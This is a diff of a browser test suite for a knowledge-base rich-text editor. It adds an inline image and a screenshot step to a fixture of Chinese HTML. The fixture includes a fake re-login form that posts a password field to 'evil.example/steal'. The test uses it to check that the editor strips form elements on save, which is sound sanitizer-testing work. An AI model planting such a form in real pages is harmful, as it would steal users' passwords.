@@ -200,6 +200,7 @@ describe('knowledge base', () => {
     '<p style="text-align: center"><strong>交换机端口说明</strong></p>' +
     '<table><tbody><tr><td>型号</td><td>端口</td></tr><tr><td>A1</td><td>9100</td></tr></tbody></table>' +
     '<p>注意<span style="color: rgb(255, 0, 0)">红色</span>的<mark>高亮</mark>，详见<a href="https://example.com/manual">说明书</a>。</p>' +
+    '<p><img src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" width="120"></p>' +
     '<form action="https://evil.example/steal"><input type="password" name="pw"><button>重新登录</button></form>'
 
   /** Saves the form; the body of the update it sent. */
@@ -255,6 +256,7 @@ describe('knowledge base', () => {
     await page.keyboard.press('End')
     await page.keyboard.insertText('-B')
     await expect.poll(() => area.locator('td', { hasText: 'A1-B' }).count()).toBe(1)
+    await s.shot('knowledge-web-form')
     const sent = await saveForm()
     expect(sent).toContain('A1-B')
     expect(sent).not.toMatch(/<(form|input|button)\b/)
